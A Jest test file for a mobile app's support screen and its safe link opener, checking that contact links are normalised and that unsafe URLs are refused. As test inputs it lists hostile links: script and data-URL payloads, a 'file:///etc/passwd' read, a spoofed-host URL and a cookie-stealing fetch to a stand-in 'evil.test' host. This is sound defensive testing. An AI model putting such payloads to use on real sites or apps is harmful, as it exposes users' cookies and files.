import { createLogger } from '../../core/log';
import { flush, makeTestDeps, signedIn, type FakeReply } from '../../core/testing';
import { createTestPlatform } from '../../platform/testing';
import type { UrlOpener } from '../../platform/types';
import { openUrlSafely } from './openUrlSafely';
import { CHANNELS, SupportModel } from './SupportModel';

const PATH = 'settings/get-contact-details';
const CONTACTS = {
  contact_no: '+2347002738268',
  whatsapp_page: 'wa.me/2347002738268',
  ig_page: 'HTTPS://instagram.com/brevanta.ng',
  facebook_page: '   ',
};
const INVALID = { title: 'Invalid Link', message: 'This link is not available right now.' };
const CANNOT = { title: 'Cannot Open', message: 'This link could not be opened.' };
const LOAD_ERROR = { title: 'Error', message: 'Unable to load support contacts. Please try again.' };

/** The in-memory opener (same policy as the app's), recording what it was asked. */
function linkDeps(answer?: (url: string) => Promise<boolean>) {
  const platform = createTestPlatform();
  const asked: string[] = [];
  const lines: string[] = [];
  const opener: UrlOpener = {
    canOpen: (url) => {
      asked.push(url);
      return answer ? answer(url) : platform.opener.canOpen(url);
    },
    open: platform.opener.open,
  };
  return { deps: { opener, feedback: platform.feedback, log: createLogger((l) => lines.push(l)) }, asked, platform, lines };
}

describe('openUrlSafely', () => {
  it.each([
    // absent, not text, empty or blank: nothing is asked of the opener
    [undefined, [], INVALID],
    [null, [], INVALID],
    [42, [], INVALID],
    ['', [], INVALID],
    ['   ', [], INVALID],
    ['\t\n', [], INVALID],
    // kept as they are
    ['https://wa.me/2347002738268', ['https://wa.me/2347002738268'], null],
    ['http://127.0.0.1:8710/x', ['http://127.0.0.1:8710/x'], null],
    ['whatsapp://send?phone=2347002738268', ['whatsapp://send?phone=2347002738268'], null],
    ['tel:+2347002738268', ['tel:+2347002738268'], null],
    // a number written for people: only its "+" and digits reach the opener
    ['tel:+234 803 123 4567', ['tel:+2348031234567'], null],
    ['tel:0803-123-4567', ['tel:08031234567'], null],
    ['tel:(0803) 123.4567', ['tel:08031234567'], null],
    ['tel:0803 123 4567 ext 2', ['tel:0803 123 4567 ext 2'], CANNOT],
    ['tel:*123%23', ['tel:*123%23'], null],
    // the bare "tel:" of an empty number is not empty: the opener decides (and refuses)
    ['tel:', ['tel:'], CANNOT],
    // no known start: "https://" in front
    ['wa.me/2347002738268', ['https://wa.me/2347002738268'], null],
    ['m.me/brevanta.ng', ['https://m.me/brevanta.ng'], null],
    // the tests are case-sensitive and nothing is trimmed
    ['HTTP://instagram.com/brevanta.ng', ['https://HTTP://instagram.com/brevanta.ng'], CANNOT],
    ['WhatsApp://send?phone=234', ['https://WhatsApp://send?phone=234'], CANNOT],
    [' https://wa.me/234', ['https:// https://wa.me/234'], CANNOT],
    ['https://wa.me/234 ', ['https://wa.me/234 '], CANNOT],
    // what the opener's policy refuses after normalising
    ['https://bank.test@evil.test/', ['https://bank.test@evil.test/'], CANNOT],
    ['mailto:help@brevanta.test', ['https://mailto:help@brevanta.test'], CANNOT],
    // unsafe schemes are refused as they came, never asked for or opened
    ['javascript:alert(1)', [], CANNOT],
    ['JavaScript:alert(1)', [], CANNOT],
    ['javascript:80/x', [], CANNOT],
    ['  javascript:alert(1)', [], CANNOT],
    ['data:text/html,<script>alert(1)</script>', [], CANNOT],
    ['file:///etc/passwd', [], CANNOT],
    ['intent://scan/#Intent;scheme=zxing;end', [], CANNOT],
    ['vbscript:msgbox(1)', [], CANNOT],
  ] as const)('%j: asks the opener %j, dialog %j', async (link, asked, dialog) => {
    const t = linkDeps();
    await openUrlSafely(link, t.deps);
    expect(t.asked).toEqual(asked);
    expect(t.platform.calls.alerts).toEqual(dialog ? [dialog] : []);
    expect(t.platform.calls.opened).toEqual(dialog ? [] : asked);
    if (dialog === CANNOT) expect(t.lines.some((l) => /contact link/.test(l))).toBe(true);
  });

  it.each([
    ['says no', () => Promise.resolve(false)],
    ['fails', () => Promise.reject(new Error('no activity'))],
  ])('when the phone %s, "Cannot Open" and nothing opens', async (_name, answer) => {
    const t = linkDeps(answer);
    await openUrlSafely('https://wa.me/234', t.deps);
    expect(t.platform.calls.alerts).toEqual([CANNOT]);
    expect(t.platform.calls.opened).toEqual([]);
  });

  it('does not wait for the opening itself', async () => {
    const t = linkDeps();
    const open = jest.fn(() => new Promise<boolean>(() => undefined));
    await openUrlSafely('tel:0700', { ...t.deps, opener: { ...t.deps.opener, open } });
    expect(open).toHaveBeenCalledWith('tel:0700');
  });

  it('logs a refused link by its scheme only', async () => {
    const t = linkDeps();
    await openUrlSafely('javascript:fetch("//evil.test/?c="+document.cookie)', t.deps);
    expect(t.lines.join('\n')).not.toMatch(/evil|cookie/);
  });
});

async function supportTab(reply: FakeReply | null = { json: CONTACTS }, profile: Record<string, unknown> | null = { id: 7, securekey: 'sk-secret' }) {
  const deps = makeTestDeps();
  if (reply) deps.server.on(PATH, reply);
  else deps.server.on(PATH, { hang: true });
  if (profile) await signedIn(deps, profile);
  const model = new SupportModel(deps);
  model.start();
  await flush(20);
  return { deps, model };
}

const press = async (model: SupportModel, label: string) => {
  const channel = CHANNELS.find((c) => c.label === label)!;
  await channel.press(model);
};

describe('SupportModel', () => {
  beforeEach(() => jest.useFakeTimers());
  afterEach(() => jest.useRealTimers());

  it('lists the five channels in order', () => {
    expect(CHANNELS.map((c) => c.label)).toEqual([
      'Chat on WhatsApp',
      'Call Us',
      'Live Chat',
      'Instagram Chat',
      'Facebook Messenger',
    ]);
  });

  it('loads the contacts once: a GET with the two standard headers and no token', async () => {
    const { deps, model } = await supportTab();
    expect(deps.server.requests).toHaveLength(1);
    const [req] = deps.server.requests;
    expect(req).toMatchObject({ method: 'GET', path: PATH, body: undefined });
    expect(req.headers).toEqual({ Accept: 'application/json', 'Content-Type': 'application/json;charset=UTF-8' });
    expect(req.url).not.toContain('sk-secret');
    expect(model.getState()).toEqual(CONTACTS);
    expect(deps.navigations).toEqual([]);
  });

  it('opens each channel as the service wrote it, normalised', async () => {
    const { deps, model } = await supportTab();
    await press(model, 'Chat on WhatsApp');
    await press(model, 'Call Us');
    await press(model, 'Instagram Chat');
    await press(model, 'Facebook Messenger');
    await press(model, 'Live Chat');
    expect(deps.platform.calls.opened).toEqual(['https://wa.me/2347002738268', 'tel:+2347002738268']);
    // "HTTPS" in capitals gets "https://" in front, which the policy refuses; the blank page is no link
    expect(deps.platform.calls.alerts).toEqual([CANNOT, INVALID]);
    expect(deps.navigations).toEqual([{ route: 'chat', params: undefined }]);
  });

  it.each([
    ['missing and empty fields', { json: { contact_no: 2347002738268, ig_page: null, whatsapp_page: '' } }, null],
    ['fields of the wrong kind', { json: { contact_no: { n: 1 }, whatsapp_page: ['x'], ig_page: true } }, null],
    ['an HTTP error status', { status: 500, json: { status: 'error', message: 'down' } }, LOAD_ERROR],
    ['no connection', { drop: true as const }, LOAD_ERROR],
    ['a list instead of an object', { json: [CONTACTS] }, LOAD_ERROR],
    // a strict reply that is not JSON reaches the screen as a value without fields
    ['a page that is not JSON', { text: '<html>502</html>' }, null],
  ])('%s: the rows still answer, never a crash', async (_name, reply, dialog) => {
    const { deps, model } = await supportTab(reply);
    expect(deps.platform.calls.alerts).toEqual(dialog ? [dialog] : []);
    if (dialog) expect(deps.logs.some((l) => l.includes('support contacts'))).toBe(true);
    const contactNo = model.getState().contact_no;
    expect(['', '2347002738268']).toContain(contactNo);
    deps.platform.calls.alerts.length = 0;
    await press(model, 'Chat on WhatsApp');
    await press(model, 'Instagram Chat');
    await press(model, 'Facebook Messenger');
    expect(deps.platform.calls.alerts).toEqual([INVALID, INVALID, INVALID]);
    expect(deps.platform.calls.opened).toEqual([]);
  });

  it('before the contacts arrive: "Invalid Link" for the outside channels, the bare "tel:" for the call', async () => {
    const { deps, model } = await supportTab(null);
    await press(model, 'Chat on WhatsApp');
    await press(model, 'Instagram Chat');
    await press(model, 'Facebook Messenger');
    await press(model, 'Call Us');
    expect(deps.platform.calls.alerts).toEqual([INVALID, INVALID, INVALID, CANNOT]);
    await press(model, 'Live Chat');
    expect(deps.navigations).toEqual([{ route: 'chat', params: undefined }]);
  });

  it.each([
    ['+234 803 123 4567', 'tel:+2348031234567'],
    ['0803-123-4567', 'tel:08031234567'],
  ])('"Call Us" dials %j as %j', async (contact_no, dialled) => {
    const { deps, model } = await supportTab({ json: { ...CONTACTS, contact_no } });
    await press(model, 'Call Us');
    expect(deps.platform.calls.opened).toEqual([dialled]);
    expect(deps.platform.calls.alerts).toEqual([]);
  });

  it('a hostile link from the service is refused, never opened', async () => {
    const { deps, model } = await supportTab({
      json: { ...CONTACTS, whatsapp_page: 'javascript:alert(document.domain)', ig_page: 'intent://x#Intent;end' },
    });
    await press(model, 'Chat on WhatsApp');
    await press(model, 'Instagram Chat');
    expect(deps.platform.calls.alerts).toEqual([CANNOT, CANNOT]);
    expect(deps.platform.calls.opened).toEqual([]);
    expect(deps.logs.filter((l) => l.includes('contact link refused'))).toHaveLength(2);
  });

  it('applies the login guard', async () => {
    const { deps } = await supportTab(undefined, null);
    expect(deps.navigations).toEqual([{ route: 'login', params: undefined }]);
  });
});
